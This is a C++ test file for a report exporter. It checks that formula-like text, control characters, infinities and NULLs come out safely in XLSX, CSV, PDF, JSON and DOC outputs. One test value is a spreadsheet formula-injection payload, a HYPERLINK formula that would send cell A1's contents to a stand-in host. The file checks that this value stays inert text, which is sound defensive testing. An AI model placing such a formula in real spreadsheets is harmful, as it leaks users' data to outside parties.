// What each output says of awkward values, through the one-shot worker over
// the demo database: texts that read like formulas stay texts, characters XML
// cannot hold neither break nor cut the workbook, NULL stays empty in number
// cells of every format, NaN and the infinities read as the database writes
// them, and shown decimals round as a reader sees them. The workbook is read
// back with a plain XML parser and once through the office suite. The
// program starts Java itself; ctest runs this suite apart (label "jvm").
#include <gtest/gtest.h>

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMap>

#include "spreadsheet/model/HStyle.h"
#include "tabulex/report/HMission.h"
#include "tabulex/report/HTabulex.h"
#include "tabulex/template/HDBCellData.h"
#include "tabulex/template/HDBSheet.h"
#include "tests/services/jobrunner1/Jobrunner1Fixture.h"
#include "tests/support/TestSupport.h"
#include "tests/tabulex/engine/ExpansionFixtures.h"

namespace {

using ExpansionFixtures::Design;
using TestSupport::readFile;

// Every cell of the first worksheet as [kind, text]: kind "f" a formula
// (its text), "s" a text, "n" a number, "blank" an empty cell. The raw text
// of the file, escapes "_xHHHH_" included. Empty when the parser refuses the
// file.
QJsonObject cellsOf(const QString &xlsx)
{
    const QString json = TestSupport::runTool(QStringLiteral("python3"),
        {QStringLiteral("-c"),
         QStringLiteral(
             "import sys, zipfile, json, xml.etree.ElementTree as ET\n"
             "m = '{http://schemas.openxmlformats.org/spreadsheetml/2006/main}'\n"
             "z = zipfile.ZipFile(sys.argv[1])\n"
             "shared = []\n"
             "if 'xl/sharedStrings.xml' in z.namelist():\n"
             "    for si in ET.fromstring(z.read('xl/sharedStrings.xml')).iter(m + 'si'):\n"
             "        shared.append(''.join(t.text or '' for t in si.iter(m + 't')))\n"
             "out = {}\n"
             "for c in ET.fromstring(z.read('xl/worksheets/sheet1.xml')).iter(m + 'c'):\n"
             "    f, v, t = c.find(m + 'f'), c.find(m + 'v'), c.get('t', 'n')\n"
             "    if f is not None: out[c.get('r')] = ['f', f.text or '']\n"
             "    elif t == 's': out[c.get('r')] = ['s', shared[int(v.text)]]\n"
             "    elif t == 'inlineStr': out[c.get('r')] = ['s', ''.join(x.text or '' for x in c.iter(m + 't'))]\n"
             "    elif v is not None: out[c.get('r')] = [t, v.text]\n"
             "    else: out[c.get('r')] = ['blank', '']\n"
             "print(json.dumps(out))\n"),
         xlsx});
    return QJsonDocument::fromJson(json.toUtf8()).object();
}

class JvmJobrunner1Outputs : public Jobrunner1Fixture
{
protected:
    void SetUp() override
    {
        ASSERT_NO_FATAL_FAILURE(installWithDemoDatabase(&connFile));
        ASSERT_NO_FATAL_FAILURE(saveTemplate());
    }

    // One group, and beside each of its rows a text, a number (two
    // decimals), a currency and a percent value, a currency cell whose text
    // only looks like a formula.
    void saveTemplate() const
    {
        HTabulex design(nullptr, 1);
        const Design d{&design, design.getDBSheetByIndex(0)};
        HDBSheet *sheet = d.sheet;
        const char *heads[] = {"g", "t", "n", "c", "p", "text"};
        for (int x = 1; x <= 6; ++x)
            d.text(x, 1, QString::fromLatin1(heads[x - 1]));
        d.bind(1, 2, QStringLiteral("ds"), QStringLiteral("g"), ExpansionFixtures::Group);
        const struct {
            int x;
            const char *field;
            HStyle::HCellType type;
            unsigned short property;
        } lists[] = {
            {2, "t", HStyle::Text, 0},
            {3, "n", HStyle::Number, 2},
            {4, "c", HStyle::CurrencyType, 9},
            {5, "p", HStyle::Percent, 0},
        };
        for (const auto &l : lists) {
            HDBCellData *b = d.bind(l.x, 2, QStringLiteral("ds"), QString::fromLatin1(l.field),
                ExpansionFixtures::List);
            Design::leftParent(b, HCell(1, 2));
            if (l.type != HStyle::Text) {
                sheet->setSingleCellType(l.x, 2, l.type);
                sheet->setSingleCellProperty(l.x, 2, l.property);
                sheet->setSingleCellDataType(l.x, 2, QVariant::Double);
            }
        }
        d.text(6, 2, QStringLiteral("=C2*2"));
        sheet->setSingleCellType(6, 2, HStyle::CurrencyType);
        sheet->setSingleCellProperty(6, 2, 9);
        sheet->setSingleCellDataType(6, 2, QVariant::Double);
        // SQLite keeps no NaN (it stores NULL): the infinities stand for the
        // values that are no numbers.
        design.addDataSource(QStringLiteral("ds"), QStringLiteral("demo"),
            QStringLiteral(
                "select 'g' as g, 1 as k, '=1+1' as t, 1.005 as n, 1.5 as c, 0.145 as p "
                "union all select 'g', 2, '=HYPERLINK(''http://example.invalid/?leak=''&A1,''open'')', "
                "9e999, null, null "
                "union all select 'g', 3, 'a' || char(0) || 'b', -9e999, 2.675, 0.5 "
                "union all select 'g', 4, 'x' || char(65534) || char(65535) || 'y', 2.5, 2, 1 "
                "union all select 'g', 5, '_x0041_' || char(9) || 'bell' || char(7), 1, 1, 1 "
                "union all select 'g', 6, 'largest', 1.7976931348623157e308, 1, 1 "
                "order by k"));
        ASSERT_EQ(design.saveToFile(templateFile), 0);
    }

    // A group of 100 rows under a name far wider than its column, then a
    // short one: pages enough for the long group to continue on two.
    void saveLongGroupTemplate() const
    {
        HTabulex design(nullptr, 1);
        const Design d{&design, design.getDBSheetByIndex(0)};
        d.text(1, 1, QStringLiteral("g"));
        d.text(2, 1, QStringLiteral("v"));
        d.bind(1, 2, QStringLiteral("ds"), QStringLiteral("g"), ExpansionFixtures::Group);
        HDBCellData *v =
            d.bind(2, 2, QStringLiteral("ds"), QStringLiteral("v"), ExpansionFixtures::List);
        Design::leftParent(v, HCell(1, 2));
        d.sheet->setColumnWidth(1, 40);
        design.addDataSource(QStringLiteral("ds"), QStringLiteral("demo"),
            QStringLiteral("with recursive r(i) as (select 1 union all select i + 1 from r "
                           "where i < 130) select case when i <= 100 then 'A long group name "
                           "that wraps' else 'Short' end as g, i as v from r order by i"));
        ASSERT_EQ(design.saveToFile(templateFile), 0);
    }

    QStringList record(int type, bool paging = false) const
    {
        QStringList items = missionItems(QString::number(type));
        items[HMission::ConnFileItem] = connFile;
        if (paging)
            items[HMission::PagingFlagItem] = QStringLiteral("1");
        return items;
    }

    int run(int type, bool paging = false) { return runMission(record(type, paging), 300000); }

    QString connFile;
};

} // namespace

TEST_F(JvmJobrunner1Outputs, EveryValueReadsAsTheDataSay)
{
    // ---- XLSX, read back with an XML parser ----
    ASSERT_EQ(run(HMission::XlsxExport), 0) << standardError.toStdString();
    const QString xlsx = exportDir + QStringLiteral("/exportReport.xlsx");
    const QJsonObject cells = cellsOf(xlsx);
    ASSERT_FALSE(cells.isEmpty()) << "the workbook is no well-formed XML";
    const struct {
        const char *name;
        const char *cell;
        const char *kind;
        QString text; // empty: any
    } rows[] = {
        // A data text that begins with "=" is a text, never a formula.
        {"data text like a formula", "B2", "s", QStringLiteral("=1+1")},
        {"data text like a link formula", "B3", "s",
         QStringLiteral("=HYPERLINK('http://example.invalid/?leak='&A1,'open')")},
        // Characters XML cannot hold in the workbook's escape form, the rest
        // kept; an escape in the data escaped in turn.
        {"NUL inside a text", "B4", "s", QStringLiteral("a_x0000_b")},
        {"U+FFFE and U+FFFF", "B5", "s", QStringLiteral("x_xFFFE__xFFFF_y")},
        {"escape-like text and a control", "B6", "s",
         QStringLiteral("_x005F_x0041_\tbell_x0007_")},
        // The infinities as the database writes them; no number cell.
        {"Infinity", "C3", "s", QStringLiteral("Infinity")},
        {"-Infinity", "C4", "s", QStringLiteral("-Infinity")},
        {"a number stays a number", "C2", "n", QStringLiteral("1.005")},
        // A double that the library's sixteen digits would make infinite
        // holds its shortest text all the same.
        {"largest double", "C7", "n", QStringLiteral("1.7976931348623157e+308")},
        // NULL is an empty cell in currency and percent columns too.
        {"NULL currency", "D3", "blank", QString()},
        {"NULL percent", "E3", "blank", QString()},
        {"currency value", "D2", "n", QStringLiteral("1.5")},
        // A template text that only looks like a formula is that text.
        {"template text like a formula", "F2", "s", QStringLiteral("=C2*2")},
    };
    for (const auto &r : rows) {
        SCOPED_TRACE(r.name);
        const QJsonArray got = cells.value(QLatin1String(r.cell)).toArray();
        ASSERT_EQ(got.size(), 2) << r.cell << " is missing";
        EXPECT_EQ(got.at(0).toString(), QLatin1String(r.kind)) << got.at(1).toString().toStdString();
        if (!r.text.isEmpty())
            EXPECT_EQ(got.at(1).toString(), r.text);
    }
    // The author hears why F2 is no formula.
    EXPECT_TRUE(standardError.contains(QStringLiteral("cell F2: a text that looks like a formula; set \"E\"")))
        << standardError.toStdString();

    // ---- the same workbook through the office suite ----
    const QString work = m_platform.root() + QStringLiteral("/office");
    const QString log = TestSupport::officeConvert(xlsx,
        QStringLiteral("csv:Text - txt - csv (StarCalc):9,34,76,1"), work,
        work + QStringLiteral("/profile"), {QStringLiteral("LC_ALL=C.UTF-8")});
    // The suite gives the NUL back; a C string would stop there.
    QByteArray csvBytes = readFile(work + QStringLiteral("/exportReport.csv"));
    EXPECT_TRUE(csvBytes.contains(QByteArray("a\0b", 3)));
    const QString csv = QString::fromUtf8(csvBytes.replace('\0', ' '));
    ASSERT_FALSE(csv.isEmpty()) << log.toStdString();
    for (const QString &shown : {QStringLiteral("=1+1"), QStringLiteral("leak="),
             QStringLiteral("Infinity"), QStringLiteral("-Infinity"), QStringLiteral("=C2*2"),
             QStringLiteral("_x0041_")})
        EXPECT_TRUE(csv.contains(shown)) << shown.toStdString() << " in\n" << csv.toStdString();

    // ---- PDF: the texts a reader sees ----
    ASSERT_EQ(run(HMission::PdfExport), 0) << standardError.toStdString();
    const QString pdf = TestSupport::runTool(QStringLiteral("pdftotext"),
        {QStringLiteral("-layout"), exportDir + QStringLiteral("/exportReport.pdf"),
         QStringLiteral("-")})
                            .replace(QChar(0xFB01), QLatin1String("fi")); // the "fi" ligature
    for (const QString &shown : {QStringLiteral("=1+1"), QStringLiteral("Infinity"),
             QStringLiteral("-Infinity"), QStringLiteral("=C2*2"), QStringLiteral("1.01"),
             QStringLiteral("15%"), QStringLiteral("$2.68")})
        EXPECT_TRUE(pdf.contains(shown)) << shown.toStdString() << " in\n" << pdf.toStdString();
    for (const QString &wrong : {QStringLiteral("$0.00"), QStringLiteral(" 0%"),
             QStringLiteral("inf"), QStringLiteral("14%")})
        EXPECT_FALSE(pdf.contains(wrong)) << wrong.toStdString() << " in\n" << pdf.toStdString();

    // ---- page JSON: the database's words for the infinities ----
    ASSERT_EQ(run(HMission::PageJsonExport), 0) << standardError.toStdString();
    QByteArray pages;
    for (QDirIterator it(exportDir, QDir::Files, QDirIterator::Subdirectories); it.hasNext();)
        pages += readFile(it.next());
    EXPECT_TRUE(pages.contains("-Infinity")) << pages.left(4000).constData();
    EXPECT_FALSE(pages.contains("\"inf\"") || pages.contains("\"-inf\"") || pages.contains(">inf<"));

    // ---- DOC: no control character raw in the document, the rest kept ----
    ASSERT_EQ(run(HMission::DocExport), 0) << standardError.toStdString();
    const QByteArray doc = readFile(exportDir + QStringLiteral("/exportReport.doc"));
    ASSERT_FALSE(doc.isEmpty());
    const int pictures = doc.indexOf("\\bin"); // picture bytes are binary
    const QByteArray text = pictures < 0 ? doc : doc.left(pictures);
    for (const char c : text)
        EXPECT_FALSE((uchar(c) < 0x20 && c != '\n' && c != '\r')) << "control byte " << int(c);
    EXPECT_TRUE(text.contains(" ab")) << text.constData();
    EXPECT_TRUE(text.contains("\\tab bell")) << text.constData();
    EXPECT_TRUE(standardError.contains(QStringLiteral("control characters left out")))
        << standardError.toStdString();
}

// Paged: every page a group continues to shows its value in the generated
// sheet, however wide the value is for its column.
TEST_F(JvmJobrunner1Outputs, EveryPageNamesItsGroup)
{
    ASSERT_NO_FATAL_FAILURE(saveLongGroupTemplate());
    ASSERT_EQ(run(HMission::XlsxExport, true), 0) << standardError.toStdString();
    const QJsonObject cells = cellsOf(exportDir + QStringLiteral("/exportReport.xlsx"));
    ASSERT_FALSE(cells.isEmpty());
    QMap<QString, int> heads; // the texts of column A and how often each stands there
    for (auto it = cells.begin(); it != cells.end(); ++it) {
        if (it.key().startsWith(QLatin1Char('A')))
            ++heads[it.value().toArray().at(1).toString()];
    }
    // A hundred rows of about 20 pixels take more than one A4 page.
    EXPECT_GE(heads.value(QStringLiteral("A long group name that wraps")), 2) << QStringList(heads.keys()).join(QStringLiteral(" | ")).toStdString();
    EXPECT_GE(heads.value(QStringLiteral("Short")), 1);
}
